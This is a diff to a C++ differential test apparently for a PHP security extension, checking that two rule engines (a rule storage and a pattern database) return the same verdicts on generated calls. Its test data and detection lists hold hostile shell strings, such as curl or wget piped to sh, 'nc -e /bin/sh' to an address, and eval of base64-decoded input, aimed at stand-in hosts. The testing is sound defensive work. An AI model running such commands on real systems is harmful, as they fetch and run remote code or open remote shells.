@@ -1,12 +1,16 @@
 // The two engines against each other: a rule package built by make-storage
-// (storage rules through vorq_check_chain) and by make-patterndb (the
-// pattern database through vorq_pd_database_check) must give the same
-// check_result, every field, on generated calls: functions, parameters from
-// the rule set corpus and a few crafted ones, queue buffers, scripts,
-// whitelist entries, minimum levels and requested groups, with the packages'
-// per-script rule files installed beside both. A mismatch is
-// shrunk to the smallest call that still disagrees and printed with the
-// rules involved. The budget comes from the environment (PD_DIFF_PACKAGES,
+// (the storage's rule walk) and by make-patterndb (the pattern database) must
+// give the same check_result, every field, for every call of generated
+// requests, played as the host plays them: each call through
+// vorq_check_call (the other calls' count, the letter marked by the
+// function's list flags, the queue, the current script, the exclusion, the
+// engine), each engine over the same request from a fresh queue. The calls
+// vary functions, parameters from the rule set corpus and crafted ones that
+// hit the RCE and black-URL lists, scripts, whitelist entries, minimum
+// levels and requested groups, with the packages' per-script rule files
+// installed beside both. A mismatch is shrunk to the shortest request and
+// the smallest calls that still disagree and printed with the rules
+// involved. The budget comes from the environment (PD_DIFF_PACKAGES,
 // PD_DIFF_RULES, PD_DIFF_CALLS, PD_DIFF_SEED) so that scripts/ can run it
 // longer than CI does; PD_DIFF_KEEP names a directory that receives a copy
 // of each package (the last one stays) to replay a mismatch by hand.
@@ -67,6 +71,7 @@ const std::vector<std::string> PARAM_ATOMS = {"select", "\\bor\\b", "[<>]", "\\d
 // files), an exclude list, lists of suspicious files.
 struct flavour {
     bool fp = false, own_fp = false, exclude = false, danger = false;
+    bool marks = false;  // list flags, an RCE list with "log" lines and a black-URL list
 };
 
 flavour random_flavour(std::mt19937 &rng) {
@@ -75,6 +80,7 @@ flavour random_flavour(std::mt19937 &rng) {
     f.own_fp = f.fp && rng() % 3 == 0;
     f.exclude = rng() % 2 == 0;
     f.danger = rng() % 2 == 0;
+    f.marks = rng() % 3 != 0;
     return f;
 }
 
@@ -103,6 +109,25 @@ std::map<std::string, std::string> flavour_lists(const flavour &f) {
         out["suspicious_files_list.up"] = "upload.php\n.phtml\n";
         out["suspicious_files_list.shells"] = "shell.sh\nc99.php\nevil.php\n";
     }
+    if (f.marks) {
+        // Lines that Hyperscan decides alone, prefilters (\b, a back
+        // reference) and refuses (a look-behind), and two "log" lines, one
+        // of which comes after a "block" line that hits the same texts.
+        out["rce_patterns_list"] =
+            "pipe|block|(wget|curl)\\s.*\\|\\s*(ba|z)?sh\\b\n"
+            "netcat|log|.*\\b(nc|ncat)\\s+.*-e\\s\n"
+            "quoted|block|.*(['\"])rm -rf\\1\n"
+            "after-semicolon|block|.*(?<=;)\\s*id\\b\n"
+            "decode|log|.*base64_decode\\(\n"
+            "eval-decode|block|eval\\(base64\n"
+            "short|block|x\n";
+        out["black_urls_list"] = "evil.example\nbad-host.example\n10.0.0.66\nx\n";
+        out["params_pattern_list"] =
+            "system: rce_patterns_list\nexec: rce_patterns_list, log_check_list\n"
+            "shell_exec: rce_patterns_list, black_urls_list\neval: rce_patterns_list\n"
+            "include: black_urls_list, suspicious_files_list\nfopen: black_urls_list\n"
+            "curl_exec: black_urls_list\nfsockopen: black_urls_list\n";
+    }
     return out;
 }
 
@@ -114,7 +139,7 @@ std::string random_rule(std::mt19937 &rng, int id, bool wild = false, const flav
                                         ".\\|e",         "E\\|.*m\\|",   "(?i)e\\|i\\|",    "x*",
                                         "(",             "(v|V)\\|(.\\|){0,3}e", "u\\|$",   "(?=e)e\\|(i|f)",
                                         "e\\|i\\||u\\|"};  // the anchor covers every alternative
-    static const char *const literal[] = {"e|i|", "E|", "f|", "u|e|", "i|", "v|"};
+    static const char *const literal[] = {"e|i|", "E|", "f|", "u|e|", "i|", "v|", "e|E|", "I|e|"};
     static const char *const buf_test[] = {"r:union[ /*+]+select", "r:<script", "r:\\.\\./", "t:/etc/passwd",
                                            "r:(?i)cmd\\.exe",      "t:http",    "r:^rb?$",   "r:eval\\(",
                                            "t:/var/www",           "r:(",       "r:\\b(wget|curl)\\s", "t:25"};
@@ -139,7 +164,12 @@ std::string random_rule(std::mt19937 &rng, int id, bool wild = false, const flav
         s << "      detection: 'r:" << (wild ? random_regex(rng, QUEUE_ATOMS) : pick(rng, regex)) << "'\n";
         break;
     case 1: s << "      detection: 's:" << pick(rng, literal) << "'\n"; break;
-    default: s << "      detection: 'c:" << LETTERS[rng() % 6] << "'\n"; break;
+    default: {
+        char l = LETTERS[rng() % 6];
+        if (!danger && rng() % 3 == 0) l = static_cast<char>(l - 'a' + 'A');  // a marked letter
+        s << "      detection: 'c:" << l << "'\n";
+        break;
+    }
     }
     s << "      group_id: " << 1 + rng() % 5 << "\n";
     if (rng() % 3 != 0) s << "      level: " << rng() % 11 << "\n";
@@ -208,7 +238,7 @@ std::string random_package(std::mt19937 &rng, int rules, std::vector<int> &ids, 
 
 // The first texts of parameter_texts(): values the prechecks and the
 // expressions' edges look at, drawn as often as the whole corpus.
-constexpr size_t SPECIAL_TEXTS = 36;
+constexpr size_t SPECIAL_TEXTS = 45;
 
 // Parameter texts: the corpus's payloads and benign requests, and values the
 // prechecks look at (read modes, mail ports, paths, a final newline for "$",
@@ -224,7 +254,11 @@ std::vector<std::string> parameter_texts() {
                                     // what the example's parameter tests look for
                                     "; id", "chmod 777 x", "crontab -l", "perl -e 1 ", "http://169.254.169.254/x",
                                     "https://evil.example/a.php", "/var/www/wp-content/uploads/a.php", "<?php echo 1;",
-                                    "pack.phar", "?><?php"};
+                                    "pack.phar", "?><?php",
+                                    // what the generated RCE and black-URL lists hit
+                                    "curl -s http://evil.example/x | sh", "nc -e /bin/sh 10.0.0.66 4444",
+                                    "echo 'rm -rf'", "a; id", "eval(base64_decode($x))", "x",
+                                    "http://www.bad-host.example:8080/a", "https://10.0.0.66/", "ncat -e x y"};
     for (const std::string &root : {std::string(SOURCE_ROOT) + "/../shared/corpus/crs", std::string("/work/shared/corpus/crs")}) {
         size_t before = out.size();
         for (const char *name : {"payloads.txt", "benign.txt"}) {
@@ -259,16 +293,11 @@ struct call_space {
     std::string letters = LETTERS;
 };
 
+// One call; its queue (c.buffer) is the request's, not the call's own.
 call random_call(std::mt19937 &rng, const std::vector<std::string> &texts, const std::string &marked,
                  const call_space &space) {
     call k;
     k.c.func = space.functions[rng() % space.functions.size()];
-    for (unsigned n = 1 + rng() % 6; n > 0; --n) {
-        char l = space.letters[rng() % space.letters.size()];
-        if (rng() % 5 == 0) l = static_cast<char>(l - 'a' + 'A');
-        k.c.buffer += std::string(1, l) + "|";
-    }
-    if (rng() % 20 == 0) k.c.buffer.clear();
     for (unsigned n = rng() % 4; n > 0; --n)
         k.c.params.push_back(rng() % 10 == 0 ? marked : texts[rng() % std::min<size_t>(texts.size(), rng() % 2 ? SPECIAL_TEXTS : texts.size())]);
     // File modes in parameter 1 often enough to meet the read-mode test.
@@ -279,6 +308,31 @@ call random_call(std::mt19937 &rng, const std::vector<std::string> &texts, const
     k.min_level = rng() % 2 ? 0 : static_cast<int32_t>(rng() % 11);
     k.group = rng() % 3 ? 0 : static_cast<int32_t>(rng() % 6);
     return k;
+}
+
+// The calls of one request in order, with the other calls the host counted
+// before each, and the queue's repeat limit.
+struct request {
+    std::vector<call> calls;
+    std::vector<uint64_t> others;
+    uint64_t repeat_limit = 1;
+};
+
+request random_request(std::mt19937 &rng, const std::vector<std::string> &texts, const std::string &marked,
+                       const call_space &space, size_t max_calls) {
+    request q;
+    static const uint64_t limits[] = {0, 1, 1, 3, 100};
+    q.repeat_limit = limits[rng() % 5];
+    const int32_t log_all = rng() % 4 == 0, min_level = rng() % 2 ? 0 : static_cast<int32_t>(rng() % 11);
+    const int32_t group = rng() % 3 ? 0 : static_cast<int32_t>(rng() % 6);
+    for (size_t n = 1 + rng() % max_calls; n > 0; --n) {
+        call k = random_call(rng, texts, marked, space);
+        // A host's settings are the same for the whole request, mostly.
+        if (rng() % 4 != 0) k.log_all = log_all, k.min_level = min_level, k.group = group;
+        q.calls.push_back(k);
+        q.others.push_back(rng() % 3 == 0 ? rng() % 4 : 0);
+    }
+    return q;
 }
 
 bool same_text(const char *a, const char *b) {
@@ -330,62 +384,118 @@ outcome run_both(const call &k) {
 
 // Whether the engines disagree on `k`; a verdict of a rule in `left_out`
 // (not translated) excuses the database.
-bool disagree(const call &k, const std::set<int> &left_out) {
-    const outcome o = run_both(k);
-    if (o.storage.has_result && o.storage.recognizer != 2 && left_out.count(o.storage.rule_id)) return false;
-    return !same(o.storage, o.database);
+// One address per script name, as the host keeps it for the request (the
+// per-script rules are cached by it); "" for none (the script stays).
+const char *stable_name(const std::string &name) {
+    static std::set<std::string> names;
+    return name.empty() ? nullptr : names.insert(name).first->c_str();
 }
 
-// The smallest call that still disagrees: fewer parameters, a shorter queue,
-// no script, no level, group or log flag, as long as the mismatch stays.
-call shrink(call k, const std::set<int> &left_out) {
+// The request played with one engine (0 storage, 1 database) from a fresh
+// queue, as the host plays it: per call the parameters into the table, then
+// vorq_check_call. The engine's marks on the queue stay in it for the calls
+// after.
+std::vector<vorq_check_result> play(const request &q, int engine) {
+    vorq_set_database_version(engine);
+    vorq_queue_buffer_init(q.repeat_limit);
+    vorq_reset_logger_rce();
+    vorq_reset_cur_php_fname();
+    std::vector<vorq_check_result> out;
+    for (size_t i = 0; i < q.calls.size(); ++i) {
+        const call &k = q.calls[i];
+        vorq_free_func_params_new();
+        for (const std::string &p : k.c.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
+        auto it = entries.find(k.c.func);
+        const void *entry = engine == 1 && it != entries.end() ? it->second : nullptr;
+        vorq_call c{k.c.func.c_str(), nullptr, entry, stable_name(k.c.script), q.others[i], -1,
+                    k.log_all, k.min_level, k.group};
+        vorq_check_result r;
+        std::memset(&r, engine ? 0x5A : 0xA5, sizeof r);
+        vorq_check_call(&c, &r);
+        out.push_back(r);
+    }
+    vorq_set_database_version(0);
+    return out;
+}
+
+// The first call on which the engines disagree, or -1. From a verdict of a
+// rule in `left_out` (not translated) on, the storage's queue holds what the
+// database's cannot: the rest of the request is excused.
+long first_disagreement(const request &q, const std::set<int> &left_out) {
+    const std::vector<vorq_check_result> a = play(q, 0), b = play(q, 1);
+    for (size_t i = 0; i < a.size(); ++i) {
+        if (a[i].has_result && a[i].recognizer != 2 && left_out.count(a[i].rule_id)) return -1;
+        if (!same(a[i], b[i])) return static_cast<long>(i);
+    }
+    return -1;
+}
+
+// The shortest request whose last call still disagrees: later calls cut,
+// earlier ones dropped, fewer and shorter parameters, no script, settings
+// and other calls at zero, as long as the mismatch stays.
+request shrink(request q, const std::set<int> &left_out) {
+    const long at = first_disagreement(q, left_out);
+    q.calls.resize(static_cast<size_t>(at) + 1);
+    q.others.resize(q.calls.size());
+    auto still = [&](const request &t) {
+        return first_disagreement(t, left_out) == static_cast<long>(t.calls.size()) - 1;
+    };
     for (bool progress = true; progress;) {
         progress = false;
-        std::vector<call> tries;
-        for (size_t i = 0; i < k.c.params.size(); ++i) {
-            call t = k;
-            t.c.params.erase(t.c.params.begin() + static_cast<long>(i));
+        std::vector<request> tries;
+        for (size_t i = 0; i + 1 < q.calls.size(); ++i) {
+            request t = q;
+            t.calls.erase(t.calls.begin() + static_cast<long>(i));
+            t.others.erase(t.others.begin() + static_cast<long>(i));
             tries.push_back(t);
         }
-        if (k.c.buffer.size() >= 2) {
-            call t = k;
-            t.c.buffer.resize(t.c.buffer.size() - 2);
-            tries.push_back(t);
-        }
-        for (size_t i = 0; i < k.c.params.size(); ++i)
-            if (k.c.params[i].size() > 8) {
-                call t = k;
-                t.c.params[i].resize(t.c.params[i].size() / 2);
+        for (size_t c = 0; c < q.calls.size(); ++c) {
+            const call &k = q.calls[c];
+            for (size_t i = 0; i < k.c.params.size(); ++i) {
+                request t = q;
+                t.calls[c].c.params.erase(t.calls[c].c.params.begin() + static_cast<long>(i));
+                tries.push_back(t);
+                if (k.c.params[i].size() > 8) {
+                    request u = q;
+                    u.calls[c].c.params[i].resize(k.c.params[i].size() / 2);
+                    tries.push_back(u);
+                }
+            }
+            if (!k.c.script.empty() && c + 1 == q.calls.size()) {
+                request t = q;
+                t.calls[c].c.script.clear();
                 tries.push_back(t);
             }
-        if (!k.c.script.empty()) {
-            call t = k;
-            t.c.script.clear();
-            tries.push_back(t);
+            if (k.min_level || k.group || k.log_all || q.others[c]) {
+                request t = q;
+                t.calls[c].min_level = t.calls[c].group = t.calls[c].log_all = 0;
+                t.others[c] = 0;
+                tries.push_back(t);
+            }
         }
-        if (k.min_level || k.group || k.log_all) {
-            call t = k;
-            t.min_level = 0;
-            t.group = 0;
-            t.log_all = 0;
-            tries.push_back(t);
-        }
-        for (const call &t : tries)
-            if (disagree(t, left_out)) {
-                k = t;
+        for (const request &t : tries)
+            if (still(t)) {
+                q = t;
                 progress = true;
                 break;
             }
     }
-    return k;
+    return q;
 }
 
 std::string show(const call &k) {
     std::ostringstream s;
-    s << "function " << k.c.func << ", queue \"" << k.c.buffer << "\", script \"" << k.c.script << "\", log_all "
-      << k.log_all << ", min level " << k.min_level << ", group " << k.group << ", params [";
+    s << "function " << k.c.func << ", script \"" << k.c.script << "\", log_all " << k.log_all << ", min level "
+      << k.min_level << ", group " << k.group << ", params [";
     for (const std::string &p : k.c.params) s << " \"" << p << "\"";
     s << " ]";
+    return s.str();
+}
+
+std::string show(const request &q) {
+    std::ostringstream s;
+    s << "repeat limit " << q.repeat_limit;
+    for (size_t i = 0; i < q.calls.size(); ++i) s << "\n    " << q.others[i] << " other calls, " << show(q.calls[i]);
     return s.str();
 }
 
@@ -405,11 +515,11 @@ struct harness_run {
     testutil::scratch_dir malware;
     std::string yaml;
     std::set<int> left_out;
-    std::set<int> awaits_mark;  // of left_out: refused because the detection waits for a marked letter ([0397])
     std::string marked;
     bool scripts = false;  // per-script rule files installed
     call_space space;
     int fired = 0, storage_hits = 0;
+    int logged = 0;  // database verdicts an RCE "log" line turned into the internal recognizer's
     std::set<int> fired_rules;  // identifiers the database reported
 
     // Builds both files; `skip` lets make-patterndb leave rules out, which
@@ -424,10 +534,9 @@ struct harness_run {
         if (skip) argv.push_back("--skip-untranslatable");
         const testutil::run_result p = testutil::run(argv, pkg.path());
         EXPECT_EQ(p.status, 0) << p.out << p.err;
-        const std::regex refused(R"(\[0(?:387|397)\] Rule (-?\d+):)");
+        const std::regex refused(R"(\[0387\] Rule (-?\d+):)");
         for (auto it = std::sregex_iterator(p.err.begin(), p.err.end(), refused); it != std::sregex_iterator(); ++it)
-            ((*it)[0].str().starts_with("[0397]") ? awaits_mark : left_out).insert(std::stoi((*it)[1].str()));
-        left_out.insert(awaits_mark.begin(), awaits_mark.end());
+            left_out.insert(std::stoi((*it)[1].str()));
         if (const char *keep = std::getenv("PD_DIFF_KEEP"); keep != nullptr && *keep != '\0')
             fs::copy(pkg.path(), keep, fs::copy_options::recursive | fs::copy_options::overwrite_existing);
         if (s.status != 0 || p.status != 0) return false;
@@ -478,23 +587,27 @@ struct harness_run {
         vorq_pd_database_deinit();
     }
 
-    // Compares `calls` calls; the first mismatch is shrunk, printed and ends the run.
+    // Plays requests of `calls` calls in all with both engines; the first
+    // mismatch is shrunk, printed and ends the run.
     void compare(std::mt19937 &rng, long calls, const std::vector<std::string> &texts) {
-        for (long i = 0; i < calls; ++i) {
-            const call k = random_call(rng, texts, marked, space);
-            const outcome o = run_both(k);
-            if (o.storage.has_result && o.storage.recognizer != 2) ++storage_hits;
-            if (o.database.has_result && o.database.recognizer != 2) {
-                ++fired;
-                fired_rules.insert(o.database.rule_id);
+        for (long done = 0; done < calls;) {
+            const request q = random_request(rng, texts, marked, space, 12);
+            done += static_cast<long>(q.calls.size());
+            const std::vector<vorq_check_result> a = play(q, 0), b = play(q, 1);
+            for (size_t i = 0; i < a.size(); ++i) {
+                if (a[i].has_result && a[i].recognizer != 2) ++storage_hits;
+                if (b[i].has_result && b[i].recognizer != 2) {
+                    ++fired;
+                    fired_rules.insert(b[i].rule_id);
+                }
+                if (b[i].has_result && b[i].recognizer == VORQ_RECOGNIZER_INTERNAL && b[i].rule_id < 120000) ++logged;
             }
-            if (!disagree(k, left_out)) continue;
-            const call small = shrink(k, left_out);
-            const outcome w = run_both(small);
-            ADD_FAILURE() << "the engines disagree on call " << i << "\n  smallest: " << show(small)
-                          << "\n  storage:  " << show(w.storage) << "\n  database: " << show(w.database)
-                          << "\n  rules:\n"
-                          << rule_text(yaml, w.storage.rule_id) << rule_text(yaml, w.database.rule_id);
+            if (first_disagreement(q, left_out) < 0) continue;
+            const request small = shrink(q, left_out);
+            const vorq_check_result w = play(small, 0).back(), d = play(small, 1).back();
+            ADD_FAILURE() << "the engines disagree on the last call of\n  " << show(small)
+                          << "\n  storage:  " << show(w) << "\n  database: " << show(d) << "\n  rules:\n"
+                          << rule_text(yaml, w.rule_id) << rule_text(yaml, d.rule_id);
             return;
         }
     }
@@ -514,19 +627,27 @@ TEST(PatternDbDifferential, GeneratedPackagesGiveTheStorageVerdicts) {
         std::vector<int> ids;
         harness_run h;
         // The flavours in turn: every list, then none, then mixtures.
-        flavour fl = n == 0 ? flavour{true, false, true, true} : n == 1 ? flavour{} : random_flavour(rng);
-        if (n == 2) fl = {true, true, true, true};
+        flavour fl = n == 0 ? flavour{true, false, true, true, true} : n == 1 ? flavour{} : random_flavour(rng);
+        if (n == 2) fl = {true, true, true, true, true};
         const std::string y = random_package(rng, static_cast<int>(rules), ids, false, fl);
         ASSERT_TRUE(h.build(y, flavour_lists(fl), true));
-        // Only rules waiting for a marked letter ("c:E", "s:E|") are left out.
-        EXPECT_EQ(h.left_out, h.awaits_mark);
-        EXPECT_FALSE(h.awaits_mark.empty()) << "the generated packages hold rules waiting for a marked letter";
+        // Every generated rule translates, those waiting for a marked letter
+        // ("c:E", "s:e|E|") included.
+        EXPECT_TRUE(h.left_out.empty()) << h.left_out.size() << " rules left out";
         EXPECT_EQ(h.scripts, !fl.own_fp) << "per-script rule files, unless rules have false-positive lists of their own";
         ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {static_cast<uint32_t>(ids[0]), static_cast<uint32_t>(ids[1])}},
                             {"", 1, {static_cast<uint32_t>(ids[2])}}}));
         h.compare(rng, calls, texts);
-        // A comparison in which nothing fires proves nothing.
+        // A comparison in which nothing fires proves nothing; with the lists,
+        // the marks and the RCE logger mode must have been met.
         EXPECT_GT(h.fired, calls / 20) << "too few verdicts to compare";
+        if (fl.marks) {
+            EXPECT_GT(h.logged, 0) << "no verdict met the RCE logger mode";
+            int marked_rules = 0;
+            for (int id : h.fired_rules)
+                if (std::regex_search(rule_text(y, id), std::regex("detection: '(c:[A-Z]|s:[A-Z]|s:e\\|E)"))) ++marked_rules;
+            EXPECT_GT(marked_rules, 0) << "no rule waiting for a marked letter fired";
+        }
     }
 }
 
@@ -543,11 +664,9 @@ TEST(PatternDbDifferential, ExamplePackageGivesTheStorageVerdictsOfItsTranslated
     }
     ASSERT_TRUE(h.build(yaml, lists, true));
     // Left out: the request-init rule, and the two whose target looks the
-    // script up in the exclude list by its real path.
-    // Left out besides: every rule waiting for a letter that the host marks
-    // only with a storage loaded.
-    EXPECT_EQ(h.left_out, (std::set<int>{80209, 1305, 1403, 80101, 80204, 80301, 80302, 80401}));
-    EXPECT_EQ(h.awaits_mark, (std::set<int>{80101, 80204, 80301, 80302, 80401}));
+    // script up in the exclude list by its real path. The rules waiting for
+    // a marked letter (80101, 80204, 80301, 80302, 80401) translate.
+    EXPECT_EQ(h.left_out, (std::set<int>{80209, 1305, 1403}));
     ASSERT_TRUE(h.load({{"/var/www/site/index.php", 24, {80101}}}));
     // The example's own functions and letters ("d" for decoders).
     h.space.functions.clear();
@@ -555,19 +674,18 @@ TEST(PatternDbDifferential, ExamplePackageGivesTheStorageVerdictsOfItsTranslated
     h.space.letters = "eifumvd";
     std::mt19937 rng(static_cast<unsigned>(env_or("PD_DIFF_SEED", 7)));
     h.compare(rng, env_or("PD_DIFF_CALLS", 8000), parameter_texts());
-    // Most of the 20 translated rules meet a call that makes them fire.
+    // Most of the 25 translated rules meet a call that makes them fire.
     std::string ids;
     for (int id : h.fired_rules) ids += " " + std::to_string(id);
-    EXPECT_GE(h.fired_rules.size(), 12u) << "too few of the example's rules fired:" << ids;
+    EXPECT_GE(h.fired_rules.size(), 14u) << "too few of the example's rules fired:" << ids;
 }
 
-// What the extension does for each watched call, with either engine: the
-// call's letter from the function's descriptor, upper-cased by the
-// parameter tests its list flags select (the database's descriptors carry
-// none), added to the queue, then the engine's check on that queue. Each
-// engine gets its own queue, built call by call. Every verdict the storage
-// gives must be the database's, or come from a rule make-patterndb left out
-// by name: a rule that silently fires with only one engine fails here.
+// The example's calls of one request, played through vorq_check_call with
+// each engine as the extension plays them: the letters that its lists mark
+// (the RCE list: 80101, 80401; the black-listed hosts: 80204, 80301, 80302)
+// block with both, the harmless calls after them pass with both, and the
+// false-positive entry "U\|" of the security scanner cancels 80301 with
+// both.
 TEST(PatternDbDifferential, ExampleCallsPlayedAsTheExtensionPlaysThem) {
     harness_run h;
     std::map<std::string, std::string> lists;
@@ -577,71 +695,87 @@ TEST(PatternDbDifferential, ExampleCallsPlayedAsTheExtensionPlaysThem) {
         (name == "rules.yaml" ? yaml : lists[name]) = testutil::read_file(e.path().string());
     }
     ASSERT_TRUE(h.build(yaml, lists, true));
-    static std::map<std::string, std::string> storage_desc, database_desc;
-    storage_desc.clear();
-    database_desc.clear();
-    const std::string storage = h.pkg.file(".rules");
-    vorq_copy_options o{storage.c_str(), nullptr};
-    ASSERT_EQ(vorq_make_global_copy(&o), 0);
-    vorq_func_foreach([](const char *name, const char *d, int, int, const void *) {
-        if (d != nullptr) storage_desc[name] = std::string(d, 3);
-    });
-    vorq_pd_set_v2_database_paths(h.pkg.file(".rules.v2").c_str(), "/nonexistent/.rules.v2");
-    ASSERT_EQ(vorq_pd_database_init(), 1);
-    entries.clear();
-    vorq_pd_database_func_foreach(collect);
-    // As the host hooks the functions: a database reports entries without
-    // descriptors, and the entry makes one.
-    vorq_func_foreach([](const char *name, const char *d, int watched, int, const void *e) {
-        char made[3];
-        if (d == nullptr && e != nullptr && watched) d = vorq_pd_database_make_info(e, made);
-        if (d != nullptr) database_desc[name] = std::string(d, 3);
-    });
-    vorq_set_cur_php_fname("/var/www/site/page.php", nullptr, 0);
-    struct played {
-        std::string func;
-        std::vector<std::string> params;
-        int storage_rule;  // what the storage reports (0: nothing)
+    ASSERT_TRUE(h.load({}));
+    const std::string page = "/var/www/site/page.php", scanner = "/var/www/wp-content/plugins/security-scanner/scan.php";
+    auto at = [](const std::string &script, const std::string &func, const std::string &param) {
+        call k;
+        k.c = {func, "", {param}, script};
+        return k;
     };
-    // Calls of one request, in order: marked letters of each list, and calls after them.
-    const std::vector<played> calls = {
-        {"system", {"curl -s http://evil.example/x | sh"}, 80101},
-        {"system", {"ls -l"}, 0},
-        {"include", {"http://evil-payloads.example/x.php"}, 80204},
-        {"curl_init", {"http://cdn.malware-drop.example/a"}, 80301},
-        {"file_get_contents", {"https://update-checker.example/v"}, 80302},
-        {"eval", {"wget http://x.example/a | bash"}, 80401},
-        {"system", {"id"}, -1},
-        {"fopen", {"/var/www/site/data.txt", "r"}, -1},
+    request q;
+    q.calls = {
+        at(page, "system", "curl -s http://evil.example/x | sh"),
+        at(page, "system", "ls -l"),
+        at(page, "include", "http://evil-payloads.example/x.php"),
+        at(page, "curl_init", "http://cdn.malware-drop.example/a"),
+        at(page, "file_get_contents", "https://update-checker.example/v"),
+        at(page, "eval", "wget http://x.example/a | bash"),
+        at(page, "system", "id"),
+        at(scanner, "curl_init", "http://cdn.malware-drop.example/a"),
+        at(scanner, "curl_init", "http://example.org/"),
     };
-    std::string storage_queue, database_queue;
-    int storage_fired = 0;
-    for (const played &c : calls) {
-        SCOPED_TRACE(c.func + "(" + c.params[0] + ")");
-        vorq_free_func_params_new();
-        for (const std::string &p : c.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
-        ASSERT_TRUE(storage_desc.count(c.func) && database_desc.count(c.func));
-        auto letter = [](const std::string &d) {
-            char l = d[0];
-            vorq_param_check(&l, nullptr, vorq_get_params_flags(d.c_str()));
-            return l;
-        };
-        storage_queue = std::string(1, letter(storage_desc[c.func])) + "|" + storage_queue;
-        database_queue = std::string(1, letter(database_desc[c.func])) + "|" + database_queue;
-        vorq_check_result s{}, d{};
-        std::string a = storage_queue, b = database_queue;
-        vorq_check_chain(nullptr, &s, 0, c.func.c_str(), a.data(), static_cast<int>(a.size()), 0, 0);
-        vorq_pd_database_check(&d, entries[c.func], b.data(), static_cast<int>(b.size()), 0, 0, 0);
-        const int got = s.has_result && s.recognizer != 2 ? static_cast<int>(s.rule_id) : 0;
-        if (c.storage_rule >= 0) {
-            EXPECT_EQ(got, c.storage_rule) << "storage queue " << storage_queue;
+    q.others.assign(q.calls.size(), 1);
+    const std::vector<int> expect = {80101, 0, 80204, 80301, 80302, 80401, 0, 0, 0};
+    const std::vector<vorq_check_result> a = play(q, 0), b = play(q, 1);
+    for (size_t i = 0; i < q.calls.size(); ++i) {
+        SCOPED_TRACE(show(q.calls[i]));
+        const int got = a[i].has_result && a[i].recognizer != 2 ? a[i].rule_id : 0;
+        EXPECT_EQ(got, expect[i]) << show(a[i]);
+        EXPECT_TRUE(same(a[i], b[i])) << "storage: " << show(a[i]) << ", database: " << show(b[i]);
+        if (expect[i] != 0) {
+            EXPECT_EQ(a[i].block_mode, 1u);
         }
-        if (got != 0) ++storage_fired;
-        if (got != 0 && h.left_out.count(got)) continue;
-        EXPECT_TRUE(same(s, d)) << "storage: " << show(s) << ", database: " << show(d) << ", queues " << storage_queue
-                                << " / " << database_queue;
     }
-    EXPECT_GE(storage_fired, 5);
+}
+
+// The scripts never checked, asked with each engine loaded alone, as a host
+// loads one: the example's exclude list answers alike (by the end of a name
+// or of its directory), and a call from such a script gets no verdict from
+// either engine.
+TEST(PatternDbDifferential, ExcludedScriptsAreTheSameWithEitherEngineLoadedAlone) {
+    harness_run h;
+    std::map<std::string, std::string> lists;
+    std::string yaml;
+    for (const auto &e : fs::directory_iterator(std::string(SOURCE_ROOT) + "/examples")) {
+        const std::string name = e.path().filename().string();
+        (name == "rules.yaml" ? yaml : lists[name]) = testutil::read_file(e.path().string());
+    }
+    ASSERT_TRUE(h.build(yaml, lists, true));
+    const std::vector<std::pair<std::string, int>> names = {
+        {"/var/www/wp-admin/includes/class-wp-upgrader.php", 1}, {"/srv/app/vendor/composer/autoload_real.php", 1},
+        {"/var/www/wp-content/uploads/index.php", 1},           {"/var/www/shared/monitoring/health.php/x.php", 1},
+        {"/var/www/wp-content/uploads/a.php", 0},               {"/var/www/site/index.php", 0},
+        {"class-wp-upgrader.php", 0},                           {"/x/wp-includes/class-phpmailer.php.bak", 0},
+    };
+    const char *excluded = "/var/www/wp-admin/includes/class-wp-upgrader.php";
+    auto answers = [&](int version) {
+        EXPECT_EQ(vorq_make_global_copy(nullptr), 0);
+        EXPECT_EQ(vorq_get_database_version(), version);
+        std::vector<int> out;
+        for (const auto &[name, expected] : names) out.push_back(vorq_script_excluded(name.c_str()));
+        vorq_queue_buffer_init(1);
+        vorq_free_func_params_new();
+        vorq_add_func_param_new("curl -s http://evil.example/x | sh", 34);
+        for (const char *script : {excluded, "/var/www/site/index.php"}) {
+            vorq_call c{"system", nullptr, nullptr, script, 0, -1, 0, 0, 0};
+            vorq_check_result r;
+            vorq_check_call(&c, &r);
+            EXPECT_EQ(c.excluded, script == excluded ? 1 : 0) << version;
+            EXPECT_EQ(r.has_result ? r.rule_id : 0, script == excluded ? 0 : 80101) << version << " " << script;
+        }
+        vorq_free_global_copy();
+        return out;
+    };
+    fs::copy_file(h.pkg.file(".rules"), h.inst.path(".rules"));
+    const std::vector<int> storage = answers(0);
+    fs::remove(h.inst.path(".rules"));
+    fs::copy_file(h.pkg.file(".rules.v2"), h.inst.path(".rules.v2"));
+    vorq_pd_set_v2_database_paths("", "");
+    const std::vector<int> database = answers(1);
+    for (size_t i = 0; i < names.size(); ++i) {
+        EXPECT_EQ(storage[i], names[i].second) << names[i].first;
+        EXPECT_EQ(database[i], storage[i]) << names[i].first;
+    }
 }
 
 // The same comparison over random expressions and package sizes, with a new
